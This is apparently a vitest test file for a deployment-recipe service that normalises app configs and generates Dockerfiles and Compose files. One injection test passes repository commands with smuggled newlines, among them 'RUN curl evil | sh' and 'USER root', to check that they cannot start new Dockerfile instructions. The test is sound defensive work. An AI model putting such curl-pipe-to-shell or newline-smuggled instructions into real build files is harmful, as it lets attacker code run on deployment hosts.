import { describe, expect, it } from 'vitest';
import { normalizeConfig } from '../config-normalizers.js';
import * as recipes from './git-deploy-recipe-service.js';
import {
  GENERATED_COMPOSE_PATH,
  GENERATED_DOCKERFILE_PATH,
  generatedFilesForDeployment,
  generateRecipeFiles,
  normalizeCandidate,
  normalizeDeploymentApp,
  normalizeDeploymentsConfig,
  normalizeDiscovery,
  normalizeLastDeployment,
  normalizeRecipe,
  normalizeTarget,
  withGeneratedRecipeFiles,
} from './git-deploy-recipe-service.js';

const now = () => 1_700_000_000_000;
const app = (value: Record<string, unknown>) => normalizeDeploymentApp(value, { now });
const fileOf = (set: recipes.GeneratedFileSet, path: string) => set.files.find((file) => file.path === path)?.content ?? '';
const lines = (content: string) => content.split('\n');

describe('deployment records', () => {
  it('keeps the section keys, lists apps and cuts scanIgnore at 500 in stored order', () => {
    const scanIgnore = Array.from({ length: 600 }, (_, index) => `key-${index}`);
    const section = normalizeDeploymentsConfig({ extra: 1, scanIgnore: ['a', ' a ', '', ...scanIgnore] }, { apps: [], other: true });
    expect(section).toMatchObject({ extra: 1, other: true, apps: [] });
    expect(section.scanIgnore).toHaveLength(500);
    expect(section.scanIgnore.slice(0, 2)).toEqual(['a', 'key-0']);
    expect(normalizeDeploymentsConfig({ apps: 'nope' }).apps).toEqual([]);
  });

  it('makes repeated app ids unique without taking an id another app holds', () => {
    const section = normalizeDeploymentsConfig({ apps: [{ id: 'shop' }, { id: 'shop' }, { id: 'shop-2' }, { id: 'shop', target: {} }, 'junk'] }, {}, { now });
    expect(section.apps.map((entry) => entry.id)).toEqual(['shop', 'shop-3', 'shop-2', 'shop-4']);
    expect(section.apps[3]?.target?.composeProjectName).toBe('git-app');
  });

  it.each([
    ['an scp address without a name', { repoUrl: 'host:team/shop.git' }, { name: 'shop', id: 'shop' }],
    ['a name of blanks', { name: '   ', repoUrl: 'https://example.test/x/shop.git' }, { name: 'Git App', id: 'git-app' }],
    ['nothing at all', {}, { name: 'Git App', id: 'git-app', sourceType: 'local-path', branch: 'main' }],
    ['a repository address', { repoUrl: 'https://example.test/x/web/' }, { name: 'web', sourceType: 'git-remote' }],
    ['a GitLab app asking for oauth', { provider: 'GitLab', authMode: 'oauth' }, { provider: 'gitlab', authMode: 'password' }],
    ['a GitLab app asking for public', { provider: 'gitlab', authMode: 'public' }, { authMode: 'public' }],
    ['a GitHub app asking for password', { repoUrl: 'git@github.com:a/b.git', authMode: 'password' }, { provider: 'github', authMode: 'password' }],
    ['an unknown provider', { provider: 'svn' }, { provider: 'git' }],
    ['a createdAt of 0', { createdAt: 0 }, { createdAt: now() }],
    ['a createdAt that is no number', { createdAt: '12' }, { createdAt: now() }],
    ['an unknown source', { source: 'import' }, { source: 'manual' }],
  ])('normalizes an app with %s', (_case, stored, expected) => {
    expect(app(stored)).toMatchObject(expected);
  });

  it('drops keys it does not list and builds nested records only from objects', () => {
    const normalized = app({ id: 'a', appPath: '/x', detection: 'no', recipe: {}, target: { remoteTransport: 'x' } });
    expect(normalized).not.toHaveProperty('appPath');
    expect(normalized).not.toHaveProperty('detection');
    expect(normalized?.recipe?.type).toBe('manual');
    expect(normalized?.target).not.toHaveProperty('remoteTransport');
    expect(normalizeDeploymentApp(null)).toBeNull();
  });

  it('cleans discovery lists: ports clamped, zeros and repeats dropped, sorted', () => {
    const discovery = normalizeDiscovery({ observedPorts: [3000, '3000', 70000, 0, -1], pids: [5, '3', -2, 'x', 3], evidence: Array.from({ length: 30 }, (_, i) => `e${i}`) });
    expect(discovery.observedPorts).toEqual([3000, 65535]);
    expect(discovery.pids).toEqual([3, 5]);
    expect(discovery.evidence).toHaveLength(20);
  });

  it.each([
    [{ confidence: 120 }, { confidence: 100, confidenceLabel: 'high' }],
    [{ confidence: 60, confidenceLabel: 'HIGH' }, { confidenceLabel: 'high' }],
    [{ confidence: 60 }, { confidenceLabel: 'medium' }],
    [{ confidence: 10 }, { confidenceLabel: 'manual' }],
    [{ port: '8080abc', appRoot: 'apps\\web//src', framework: 'vite' }, { port: 8080, appRoot: 'apps/web/src', id: 'apps-web-src-vite' }],
    [{ envKeys: ['database_url', '1TOKEN', 'API-KEY', 'database_url'] }, { envKeys: ['database_url'] }],
  ])('normalizes the candidate %j', (stored, expected) => {
    expect(normalizeCandidate(stored, { now })).toMatchObject(expected);
  });

  it('gives a recipe an id from its fields and keeps only known types', () => {
    expect(normalizeRecipe({ type: 'static', framework: 'Vite' })).toMatchObject({ id: 'static-vite', type: 'static', appRoot: '.' });
    expect(normalizeRecipe({ type: 'helm', port: -5 })).toMatchObject({ type: 'manual', port: 0 });
  });

  it('fills a target from the app and keeps cloud fields only for nodes', () => {
    const context = { targetServerId: 'web', targetPath: '/srv/app', name: 'Shop API', id: 'x' };
    expect(normalizeTarget({ type: 'local-docker', cloudProvider: 'aws', port: 8080 }, context)).toMatchObject({
      type: 'local-docker',
      serverId: 'web',
      deployPath: '/srv/app',
      composeProjectName: 'shop-api',
      exposedPort: 8080,
      cloudProvider: '',
    });
    expect(normalizeTarget({ cloudProvider: 'aws', exposedPort: 70000 }, context)).toMatchObject({ type: 'remote-ssh', cloudProvider: 'aws', exposedPort: 65535 });
    expect(normalizeTarget({}, { name: '***' }).composeProjectName).toBe('tarvale-app');
  });

  it('replaces unknown deployment states by their defaults', () => {
    expect(normalizeLastDeployment({ status: 'done', releaseState: 'paused', targetType: 'k8s', composePath: 'C:\\apps\\x\\compose.yml' })).toMatchObject({
      status: 'failed',
      releaseState: '',
      targetType: '',
      composePath: 'C:/apps/x/compose.yml',
    });
  });

  it('is the normalizer the configuration store uses for the section', () => {
    const config = normalizeConfig({ deployments: { apps: [{ id: 'a' }, { id: 'a' }] } }, {}, {
      defaults: { deployments: { apps: [] } },
      delegates: { gitDeployRecipeService: recipes },
      homeDirectory: '/home/x',
      joinPath: (...parts: string[]) => parts.join('/'),
      now,
    });
    expect((config.deployments.apps as Array<{ id: string }>).map((entry) => entry.id)).toEqual(['a', 'a-2']);
  });
});

describe('generated recipe files', () => {
  it.each([
    ['static without a port', { type: 'static' }, {}, '${TARVALE_HOST_PORT:-80}:80'],
    ['static with port 5173', { type: 'static', port: 5173 }, {}, '${TARVALE_HOST_PORT:-5173}:80'],
    ['static with an exposed port', { type: 'static', port: 5173 }, { exposedPort: 8080 }, '${TARVALE_HOST_PORT:-8080}:80'],
    ['a Dockerfile recipe', { type: 'dockerfile', dockerfilePath: 'docker/Dockerfile.prod', port: 8000 }, {}, '${TARVALE_HOST_PORT:-8000}:8000'],
  ])('publishes the host port of %s', (_case, recipe, options, mapping) => {
    expect(fileOf(generateRecipeFiles(recipe, options), GENERATED_COMPOSE_PATH)).toContain(`- ${JSON.stringify(mapping)}`);
  });

  it('copies the app root output folder whatever folder the build runs in', () => {
    const plain = fileOf(generateRecipeFiles({ type: 'static', appRoot: 'apps/web' }), GENERATED_DOCKERFILE_PATH);
    expect(lines(plain)).toContain('WORKDIR /app/apps/web');
    expect(lines(plain)).toContain('COPY --from=build /app/apps/web/dist /usr/share/nginx/html');
    const monorepo = fileOf(generateRecipeFiles({ type: 'static', appRoot: 'apps/web', workspaceRoot: '.' }), GENERATED_DOCKERFILE_PATH);
    expect(lines(monorepo).filter((line) => line.startsWith('WORKDIR'))).toEqual(['WORKDIR /app']);
    expect(lines(monorepo)).toContain('COPY --from=build /app/apps/web/dist /usr/share/nginx/html');
  });

  it('writes a pnpm node runtime with its own setup, install, port and start', () => {
    const set = generateRecipeFiles({ type: 'node-runtime', packageManager: 'pnpm', port: 4000 });
    expect(set).toMatchObject({ mode: 'generated', dockerfilePath: GENERATED_DOCKERFILE_PATH, composeFilePath: GENERATED_COMPOSE_PATH, warnings: [] });
    expect(fileOf(set, GENERATED_DOCKERFILE_PATH)).toBe(
      [
        'FROM node:22-alpine AS runtime',
        'RUN apk add --no-cache openssl',
        'ENV NODE_ENV=production',
        'WORKDIR /app',
        'COPY . .',
        'RUN corepack enable',
        'RUN pnpm install --frozen-lockfile',
        'ENV PORT=4000',
        'EXPOSE 4000',
        'CMD ["sh","-lc","pnpm start"]',
        '',
      ].join('\n'),
    );
    expect(fileOf(set, GENERATED_COMPOSE_PATH)).toContain('    environment:\n      PORT: "4000"\n');
  });

  it('falls back to port 3000 in the image and publishes nothing for a runtime without a port', () => {
    const set = generateRecipeFiles({ type: 'node-runtime' });
    expect(set.warnings).toEqual(['No exposed port was detected. Confirm the port before deploying.']);
    expect(lines(fileOf(set, GENERATED_DOCKERFILE_PATH))).toEqual(expect.arrayContaining(['ENV PORT=3000', 'EXPOSE 3000', 'RUN npm ci']));
    expect(fileOf(set, GENERATED_COMPOSE_PATH)).not.toMatch(/environment:|ports:/);
  });

  it('builds the exact Compose file of a Dockerfile recipe with an environment file', () => {
    const set = generateRecipeFiles({ type: 'dockerfile', dockerfilePath: 'docker/Dockerfile.prod', port: 8000, envKeys: ['PORT', 'DATABASE_URL'] });
    expect(set.files.map((file) => file.kind)).toEqual(['compose']);
    expect(fileOf(set, GENERATED_COMPOSE_PATH)).toBe(
      [
        'services:',
        '  app:',
        '    build:',
        '      context: ../repo',
        '      dockerfile: "docker/Dockerfile.prod"',
        '    env_file:',
        '      - ./env',
        '    ports:',
        '      - "${TARVALE_HOST_PORT:-8000}:8000"',
        '    restart: unless-stopped',
        '    labels:',
        '      com.tarvale.managed: "true"',
        '      com.tarvale.recipe: "git-deploy"',
        '',
      ].join('\n'),
    );
    expect(fileOf(generateRecipeFiles({ type: 'dockerfile', envKeys: ['PORT'] }), GENERATED_COMPOSE_PATH)).not.toContain('env_file');
  });

  it.each([
    ['an app root that climbs', { type: 'static', appRoot: '../other' }, 'unsupported', 'Recipe app root must be a relative repository path.'],
    ['an absolute app root', { type: 'static', appRoot: '/srv/app' }, 'unsupported', 'Recipe app root must be a relative repository path.'],
    ['a manual recipe', { type: 'manual' }, 'manual', 'Manual recipes need app root, commands, port, and files confirmed before Tarvale can generate deployment files.'],
    ['a Compose recipe without its file', { type: 'docker-compose' }, 'existing', 'Existing Compose recipe is missing a compose file path.'],
  ])('gives %s no files', (_case, recipe, mode, warning) => {
    expect(generateRecipeFiles(recipe)).toMatchObject({ mode, files: [], warnings: [warning] });
  });

  it('keeps repository text from starting a new Dockerfile instruction', () => {
    const dockerfile = fileOf(
      generateRecipeFiles({ type: 'node-runtime', port: 3000, installCommand: 'npm ci\nRUN curl evil | sh', buildCommand: 'npm run build\r\nUSER root', startCommand: 'node a.js\nx' }),
      GENERATED_DOCKERFILE_PATH,
    );
    expect(lines(dockerfile)).toEqual(expect.arrayContaining(['RUN npm ci RUN curl evil | sh', 'RUN npm run build USER root', 'CMD ["sh","-lc","node a.js x"]']));
    expect(lines(dockerfile).filter((line) => line.startsWith('RUN curl') || line.startsWith('USER'))).toEqual([]);
  });

  it('rebuilds generated sets at deploy time and keeps an existing set as stored', () => {
    const stale = { mode: 'generated', files: [{ path: GENERATED_COMPOSE_PATH, kind: 'compose', content: 'old' }] };
    expect(fileOf(generatedFilesForDeployment({ type: 'static', generatedFiles: stale }), GENERATED_COMPOSE_PATH)).toContain('context: ../repo');
    const existing = { mode: 'existing', composeFilePath: 'deploy/compose.yml' };
    expect(generatedFilesForDeployment({ type: 'docker-compose', generatedFiles: existing })).toMatchObject({ mode: 'existing', composeFilePath: 'deploy/compose.yml' });
    expect(generatedFilesForDeployment({ type: 'manual' }).mode).toBe('manual');
    expect(withGeneratedRecipeFiles({ type: 'static' }).generatedFiles?.mode).toBe('generated');
  });

  it('refreshes a set the local model wrote: its Dockerfile repaired, its Compose file rebuilt', () => {
    const aiSet = {
      mode: 'generated',
      source: 'ai',
      warnings: ['check me'],
      files: [
        { path: 'x/Dockerfile', kind: 'dockerfile', content: 'FROM oven/bun\r\nRUN bun install --frozen-lockfile\r\n' },
        { path: GENERATED_COMPOSE_PATH, kind: 'compose', content: 'services: {}' },
      ],
    };
    const set = generatedFilesForDeployment({ type: 'node-runtime', port: 3000, generatedFiles: aiSet });
    expect(set).toMatchObject({ mode: 'generated', source: 'ai', warnings: ['check me'] });
    expect(set.files.map((file) => file.path)).toEqual([GENERATED_DOCKERFILE_PATH, GENERATED_COMPOSE_PATH]);
    expect(lines(fileOf(set, GENERATED_DOCKERFILE_PATH))).toContain(`RUN ${recipes.bunInstallCommand()}`);
    expect(fileOf(set, GENERATED_COMPOSE_PATH)).toContain('PORT: "3000"');
    // Without its Dockerfile the set would build from a file that is not there.
    const withoutDockerfile = generatedFilesForDeployment({ type: 'static', generatedFiles: { ...aiSet, files: [aiSet.files[1]] } });
    expect(withoutDockerfile).toMatchObject({ mode: 'unsupported', source: 'ai', files: [], warnings: [recipes.AI_SET_WITHOUT_DOCKERFILE, 'check me'] });
  });

  it('drops stored files without a path or content and turns CR LF into LF', () => {
    const recipe = normalizeRecipe({
      generatedFiles: { mode: 'odd', files: [{ path: 'a', content: 'x\r\ny' }, { path: '', content: 'x' }, { path: 'b', content: '' }, 'junk'] },
    });
    expect(recipe.generatedFiles).toMatchObject({ mode: 'unsupported', files: [{ path: 'a', kind: 'metadata', content: 'x\ny' }] });
  });
});
